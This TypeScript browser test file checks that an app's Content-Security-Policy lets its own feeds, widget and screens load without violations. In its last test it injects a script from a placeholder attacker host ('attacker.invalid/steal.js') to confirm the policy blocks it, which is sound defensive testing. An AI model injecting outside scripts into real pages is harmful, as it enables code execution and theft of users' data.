/*
 * Runs the app in a real browser and checks that the Content-Security-Policy header on its page
 * lets the app's own features load and stops a script from another origin. The setup opens one
 * page that the tests share, with a recorder that puts each violation into an array inside the
 * page. The first three tests use a feature and then expect that array to be still empty; the last
 * causes a violation on purpose. Nothing empties the array in between, so the blocked script has
 * to stay last.
 */
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, expect, it } from 'vitest';
import {
  admin,
  describeBrowser,
  e2e,
  launchBrowser,
  PHONE_VIEWPORT,
  screenshot,
  startOnboarded,
} from '../support/e2e';
import type { Browser } from 'playwright-core';
import { press } from '../support/hands';

type Violation = { directive: string; blocked: string };

/**
 * Both arrays live in the browser page, not in the test process, because callbacks given to
 * `evaluate` and `addInitScript` run there. Only `var` makes TypeScript see them as properties of
 * `globalThis`.
 */
declare global {
  var policyViolations: Violation[];
  var pushData: string[];
}

// The calendar's web view page as the app builds it: a sandboxed srcdoc document, which takes
// the app's policy over, loading the widget and constructing it inline.
function calendarPage(widgetUrl: string): string {
  // Order matters here: the parser waits for the external script before it goes on, so
  // `economicCalendar` is defined and the div exists when the inline script runs.
  return [
    '<style>html, body { height: 100%; margin: 0; } #economicCalendarWidget { height: 100%; }</style>',
    `<script src="${widgetUrl}"></script>`,
    '<div id="economicCalendarWidget"></div>',
    '<meta name="viewport" content="initial-scale=1.0, maximum-scale=1.0">',
    '<script>new economicCalendar({ width: "100%", height: "100%", mode: 1, lang: "en" });</script>',
  ].join('');
}

describeBrowser("the app under the service's page policy", () => {
  let browser: Browser;
  let page: Page;
  let policy: string | undefined;
  const sockets: string[] = [];

  beforeAll(async () => {
    await admin('POST', '/api/admin/reset');
    browser = await launchBrowser();
    const context = await browser.newContext({ viewport: PHONE_VIEWPORT });
    await startOnboarded(context);
    // Registered before the page is opened, so the listener is in place ahead of the app's first
    // script and hears violations during start-up too.
    await context.addInitScript(() => {
      globalThis.policyViolations = [];
      document.addEventListener('securitypolicyviolation', (event) =>
        globalThis.policyViolations.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
      );
    });
    page = await context.newPage();
    page.on('websocket', (socket) => sockets.push(socket.url()));
    const response = await page.goto(e2e().appUrl);
    // Playwright gives header names in lower case. Without a response or header this stays
    // undefined and the first test fails.
    policy = (await response?.allHeaders())?.['content-security-policy'];
  });
  afterAll(async () => browser?.close());

  const violations = () => page.evaluate(() => globalThis.policyViolations);

  it('runs the board, its banner and every screen of the menu without one blocked load', async () => {
    // Without a policy nothing could be blocked, and the empty list at the end would prove
    // nothing.
    expect(policy).toContain("default-src 'self'");
    await page.getByTestId('banner-image').waitFor({ timeout: 15_000 });
    await expect
      .poll(() =>
        page.evaluate(() =>
          [...document.images].some((i) => i.src.includes('/media/') && i.naturalWidth > 0),
        ),
      )
      .toBe(true);
    await press(page.getByText(' SKIP ', { exact: true }), { pointer: 'touch' });
    await page.getByTestId('row-0-name').first().waitFor({ timeout: 15_000 });
    await expect.poll(() => page.getByText(' SKIP ', { exact: true }).count()).toBe(0);
    const screens = [
      [1, 'UPDATES'],
      [2, 'BANK DETAIL'],
      [3, 'calendar'],
      [4, 'CONTACT US'],
      [0, 'LIVE RATE'],
    ] as const;
    for (const [index, shown] of screens) {
      // a finger and the mouse by turns
      const pointer = index % 2 ? 'touch' : 'mouse';
      await press(page.getByTestId('menu-button').locator('visible=true'), { pointer });
      await press(page.getByTestId(`side-menu-entry-${index}`), { pointer });
      if (shown === 'calendar') await page.getByTestId('economic-calendar').locator('visible=true').waitFor();
      else await expect.poll(() => page.getByRole('tab', { selected: true }).textContent()).toBe(shown);
      // An absent violation can't be polled for, so each screen gets a fixed time in which late
      // loads could still be refused and recorded.
      await page.waitForTimeout(800);
    }
    await screenshot(page, 'policy-board');
    expect(await violations()).toEqual([]);
    // The feed runs on a WebSocket on the page's own origin.
    expect(
      sockets.some((url) => url.startsWith(`${e2e().serviceUrl.replace(/^http/, 'ws')}/socket.io/`)),
    ).toBe(true);
  });

  it('lets the calendar page load and construct the widget in its sandboxed frame', async () => {
    const widgetUrl = `${e2e().serviceUrl}/js/widgets/calendar/widget.js?6`;
    await page.evaluate((srcdoc) => {
      const frame = document.createElement('iframe');
      // Set before the frame is attached, since sandbox flags apply when its document loads.
      // Scripts run, but in an opaque origin apart from the page's.
      frame.setAttribute('sandbox', 'allow-scripts');
      frame.name = 'policy-calendar';
      frame.srcdoc = srcdoc;
      document.body.appendChild(frame);
    }, calendarPage(widgetUrl));
    await expect
      .poll(async () => {
        // The srcdoc has no table rows of its own, so a counted row shows that its scripts ran.
        // Until the frame exists the count is 0 and the poll goes on.
        const frame = page.frame({ name: 'policy-calendar' });
        return frame ? frame.locator('tr.ec-event').count() : 0;
      })
      .toBeGreaterThan(0);
    expect(await violations()).toEqual([]);
  });

  it('lets the page open the push stream and receive a message', async () => {
    await page.evaluate((url) => {
      globalThis.pushData = [];
      new EventSource(url).onmessage = (event) => globalThis.pushData.push(String(event.data));
    }, `${e2e().serviceUrl}/push/topics/kalvoren/events`);
    // The app's own stream counts as a subscriber too, so send until this page's stream has one.
    await expect
      .poll(async () => {
        await admin('POST', '/api/admin/push', { title: 'T', body: 'B', bit: '3' });
        return page.evaluate(() => globalThis.pushData.length);
      })
      .toBeGreaterThan(0);
    expect(await violations()).toEqual([]);
  });

  it('blocks a script from anywhere else', async () => {
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.src = 'http://attacker.invalid/steal.js';
      document.head.appendChild(script);
    });
    // The exact list also shows that the earlier tests left nothing behind.
    await expect
      .poll(() => violations())
      .toEqual([{ directive: 'script-src-elem', blocked: 'http://attacker.invalid/steal.js' }]);
  });
});
